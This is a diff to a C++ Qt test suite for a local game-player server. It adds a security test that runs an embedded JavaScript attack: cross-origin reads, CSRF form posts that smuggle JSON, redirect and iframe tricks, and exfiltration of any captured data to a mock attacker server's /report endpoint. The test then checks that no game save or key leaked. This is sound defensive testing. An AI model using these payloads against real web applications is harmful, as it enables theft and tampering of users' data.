@@ -14,6 +14,7 @@
 
 #include <httplib.h>
 
+#include <map>
 #include <mutex>
 #include <thread>
 #include <vector>
@@ -115,16 +116,26 @@ int closedPort()
     return port;
 }
 
-// Another program's web server, which records what it hears.
+// Another program's web server, which records what it hears (the path, the
+// key header and any body), answers "/go?URL" by a redirect to URL, a page
+// it was given by that page, and anything else by a page titled "other".
 class OtherServer {
 public:
     OtherServer()
     {
-        m_server.Get(".*", [this](const httplib::Request& req, httplib::Response& res) {
+        const auto answer = [this](const httplib::Request& req, httplib::Response& res) {
             std::lock_guard<std::mutex> guard(m_lock);
-            m_heard.push_back(req.path + " " + req.get_header_value(PlayerServer::kKeyHeader));
-            res.set_content("<title>other</title>", "text/html");
-        });
+            m_heard.push_back(req.path + " " + req.get_header_value(PlayerServer::kKeyHeader) + " " + req.body);
+            res.set_header("Access-Control-Allow-Origin", "*");
+            if (req.path == "/go" && !req.params.empty())
+                res.set_redirect(req.params.begin()->first);
+            else if (const auto page = m_pages.find(req.path); page != m_pages.end())
+                res.set_content(page->second, "text/html; charset=utf-8");
+            else
+                res.set_content("<title>other</title>", "text/html");
+        };
+        m_server.Get(".*", answer);
+        m_server.Post(".*", answer);
     }
     ~OtherServer()
     {
@@ -136,12 +147,24 @@ public:
     OtherServer(const OtherServer&) = delete;
     OtherServer& operator=(const OtherServer&) = delete;
 
+    void SetPage(const std::string& path, const std::string& html)
+    {
+        std::lock_guard<std::mutex> guard(m_lock);
+        m_pages[path] = html;
+    }
     bool Listen(const char* address, int port)
     {
         if (!m_server.bind_to_port(address, port))
             return false;
         m_thread = std::thread([this] { m_server.listen_after_bind(); });
         return true;
+    }
+    int ListenAnywhere()
+    {
+        const int port = m_server.bind_to_any_port("127.0.0.1");
+        if (port > 0)
+            m_thread = std::thread([this] { m_server.listen_after_bind(); });
+        return port;
     }
     std::vector<std::string> Heard()
     {
@@ -153,6 +176,7 @@ private:
     httplib::Server m_server;
     std::thread m_thread;
     std::mutex m_lock;
+    std::map<std::string, std::string> m_pages;
     std::vector<std::string> m_heard;
 };
 
@@ -170,6 +194,7 @@ private Q_SLOTS:
     void keyGoesOnlyToAGameOriginsOwnRequests_data();
     void keyGoesOnlyToAGameOriginsOwnRequests();
     void gamePagesReachNoOtherListenerOnThePort();
+    void otherPagesGetNoKeyNorSaves();
     void aMissingPlayerIsSaidInChinese();
     void errorPagesAreChinese();
 };
@@ -375,7 +400,7 @@ void PlayerTest::keyGoesOnlyToAGameOriginsOwnRequests_data()
 {
     QTest::addColumn<QString>("url");
     QTest::addColumn<QString>("initiator");
-    QTest::addColumn<bool>("mainFrame");
+    QTest::addColumn<bool>("openedPage");
     QTest::addColumn<bool>("keyed");
     const QString origin = QStringLiteral("http://g0123456789abcdef01234567.localhost:%1");
     QTest::newRow("the play page the program opens")
@@ -397,7 +422,7 @@ void PlayerTest::keyGoesOnlyToAGameOriginsOwnRequests()
 {
     QFETCH(QString, url);
     QFETCH(QString, initiator);
-    QFETCH(bool, mainFrame);
+    QFETCH(bool, openedPage);
     QFETCH(bool, keyed);
     test::TempDir games;
     test::TempDir home;
@@ -405,7 +430,7 @@ void PlayerTest::keyGoesOnlyToAGameOriginsOwnRequests()
     QVERIFY(server.Start(DefaultPlayerFolder(), games.Path(), GameSaves(home.Path())));
     const auto fill
         = [&](const QString& text) { return text.contains(QLatin1String("%1")) ? text.arg(server.Port()) : text; };
-    const std::string key = PlayerServer::KeyForRequest(QUrl(fill(url)), QUrl(fill(initiator)), mainFrame);
+    const std::string key = PlayerServer::KeyForRequest(QUrl(fill(url)), QUrl(fill(initiator)), openedPage);
     QCOMPARE(key == server.Key(), keyed);
     QVERIFY(keyed || key.empty());
 }
@@ -442,6 +467,143 @@ void PlayerTest::gamePagesReachNoOtherListenerOnThePort()
         const std::vector<std::string> heard = other.Heard();
         QVERIFY2(heard.empty(), heard.empty() ? "" : heard.front().c_str());
     }
+}
+
+void PlayerTest::otherPagesGetNoKeyNorSaves()
+{
+    // A web page in the program's browser, and a game's page (whose movie
+    // may run script in it), try every way a page has to read or write
+    // another game's page, file or saves: they must get neither, and no
+    // request of theirs the key.
+    test::TempDir games;
+    test::TempDir home;
+    test::WriteFile(games / "g.swf", "FWS-SECRET-GAME");
+    test::WriteFile(games / "a.swf", "FWS");
+    const GameSaves saves(home.Path() + "saves/");
+    const std::string secret = R"({"k":"SECRET-SAVE"})";
+    QVERIFY(saves.Store("g.swf", secret));
+    PlayerServer server;
+    QVERIFY(server.Start(DefaultPlayerFolder(), games.Path(), saves));
+    OtherServer web;
+    const int webPort = web.ListenAnywhere();
+    QVERIFY(webPort > 0);
+    const std::string webOrigin = "http://127.0.0.1:" + std::to_string(webPort);
+    const std::string target = server.GameOrigin("g.swf");
+
+    const std::string attack = R"JS(
+(async function (target, web) {
+  var play = target + '/play/g.swf', save = target + '/save/g.swf', file = target + '/game/g.swf';
+  var json = JSON.stringify({ k: 'PWNED' });
+  function report(text) {
+    return fetch(web + '/report', { method: 'POST', mode: 'no-cors', body: String(text) }).catch(function () {});
+  }
+  async function attempt(f) { try { await f(); } catch (e) {} }
+  function loaded(element) {
+    return new Promise(function (done) {
+      element.onload = element.onerror = function () { done(); };
+      document.body.appendChild(element);
+      setTimeout(done, 5000);
+    });
+  }
+  for (const url of [play, file, web + '/go?' + play]) {
+    await attempt(async function () { await report(await (await fetch(url)).text()); });
+    await attempt(async function () { await report(await (await fetch(url, { mode: 'no-cors' })).text()); });
+    await attempt(async function () { await report(await (await fetch(url, { credentials: 'include' })).text()); });
+  }
+  for (const type of ['text/plain', 'application/json', 'application/x-www-form-urlencoded']) {
+    await attempt(function () { return fetch(save, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': type }, body: json }); });
+    await attempt(function () { return fetch(save, { method: 'POST', headers: { 'Content-Type': type }, body: json }); });
+    await attempt(function () {
+      var x = new XMLHttpRequest(); x.open('POST', save, false); x.setRequestHeader('Content-Type', type); x.send(json);
+      return report(x.responseText);
+    });
+    await attempt(function () { return navigator.sendBeacon(save, new Blob([json], { type: type })); });
+  }
+  var sink = document.createElement('iframe'); sink.name = 'sink';
+  await loaded(sink);
+  for (const enctype of ['text/plain', 'application/x-www-form-urlencoded', 'multipart/form-data']) {
+    var form = document.createElement('form');
+    form.method = 'POST'; form.action = save; form.enctype = enctype; form.target = 'sink';
+    var input = document.createElement('input'); input.name = '{"k":"PWNED","x":"'; input.value = '"}';
+    form.appendChild(input); document.body.appendChild(form);
+    await new Promise(function (done) { sink.onload = done; form.submit(); setTimeout(done, 5000); });
+  }
+  for (const url of [play, web + '/go?' + play]) {
+    var frame = document.createElement('iframe'); frame.src = url;
+    await loaded(frame);
+    await attempt(function () { return report(frame.contentDocument.documentElement.outerHTML); });
+    await attempt(function () { return report(frame.contentWindow.localStorage.getItem('k')); });
+    var image = document.createElement('img'); image.src = url; await loaded(image);
+    var script = document.createElement('script'); script.src = url; await loaded(script);
+    var link = document.createElement('link'); link.rel = 'stylesheet'; link.href = url; await loaded(link);
+    window.open(url);
+  }
+  var sandboxed = document.createElement('iframe');
+  sandboxed.sandbox = 'allow-scripts allow-popups allow-forms';
+  sandboxed.srcdoc = '<form method="POST" action="' + save + '" enctype="text/plain" target="_blank">'
+    + '<input name=\'{"k":"PWNED","x":"\' value=\'"}\'></form><script>window.open("' + play + '");'
+    + 'window.open("' + web + '/go?' + play + '");document.forms[0].submit();<\/script>';
+  await loaded(sandboxed);
+  document.title = 'done';
+}))JS";
+    web.SetPage("/attack",
+        "<!doctype html><title>attack</title><script>" + attack + "('" + target + "', '" + webOrigin + "');</script>");
+
+    struct Popup {
+        std::unique_ptr<WebPage> page = std::make_unique<WebPage>();
+        bool loaded = false;
+    };
+    std::vector<std::unique_ptr<Popup>> popups;
+    const auto attackFrom = [&](const std::string& address, bool runAttack) {
+        CWebBrowser2 view;
+        view.Page()->SetNewWindowHandler([&]() -> QWebEnginePage* {
+            auto& popup = *popups.emplace_back(std::make_unique<Popup>());
+            QObject::connect(popup.page.get(), &QWebEnginePage::loadFinished, [&popup] { popup.loaded = true; });
+            return popup.page.get();
+        });
+        view.resize(550, 400);
+        view.show();
+        QSignalSpy loaded(view.page(), &QWebEnginePage::loadFinished);
+        view.Navigate(address);
+        QVERIFY(loaded.wait(30000));
+        if (runAttack)
+            view.page()->runJavaScript(QString::fromStdString(attack + "('" + target + "', '" + webOrigin + "')"));
+        QTRY_COMPARE_WITH_TIMEOUT(view.page()->title(), QStringLiteral("done"), 120000);
+    };
+    attackFrom(webOrigin + "/attack", false);
+    attackFrom(server.PlayPageUrl("a.swf"), true);
+    if (QTest::currentTestFailed())
+        return;
+    QVERIFY(!popups.empty());
+    for (const auto& popup : popups) {
+        QTRY_VERIFY_WITH_TIMEOUT(popup->loaded, 30000);
+        QVERIFY2(popup->page->title() != QStringLiteral("游戏"), qPrintable(popup->page->url().toString()));
+    }
+    for (const std::string& heard : web.Heard()) {
+        QVERIFY2(heard.find("SECRET") == std::string::npos, heard.c_str());
+        QVERIFY2(heard.find(server.Key()) == std::string::npos, heard.c_str());
+    }
+    QCOMPARE(saves.Load("g.swf"), secret);
+
+    // An address the program opens that leads to a game's page gets no key
+    // either; the game's page it opens keeps it over a reload and a step
+    // back in its history.
+    CWebBrowser2 view;
+    QSignalSpy loaded(view.page(), &QWebEnginePage::loadFinished);
+    view.Navigate(webOrigin + "/go?" + server.PlayPageUrl("g.swf"));
+    QVERIFY(loaded.wait(30000));
+    QVERIFY(view.page()->title() != QStringLiteral("游戏"));
+    view.Navigate(server.PlayPageUrl("g.swf"));
+    QVERIFY(loaded.wait(30000));
+    QCOMPARE(view.page()->title(), QStringLiteral("游戏"));
+    view.page()->triggerAction(QWebEnginePage::Reload);
+    QVERIFY(loaded.wait(30000));
+    QCOMPARE(view.page()->title(), QStringLiteral("游戏"));
+    view.Navigate(webOrigin + "/elsewhere");
+    QVERIFY(loaded.wait(30000));
+    view.page()->triggerAction(QWebEnginePage::Back);
+    QVERIFY(loaded.wait(30000));
+    QCOMPARE(view.page()->title(), QStringLiteral("游戏"));
 }
 
 void PlayerTest::aMissingPlayerIsSaidInChinese()
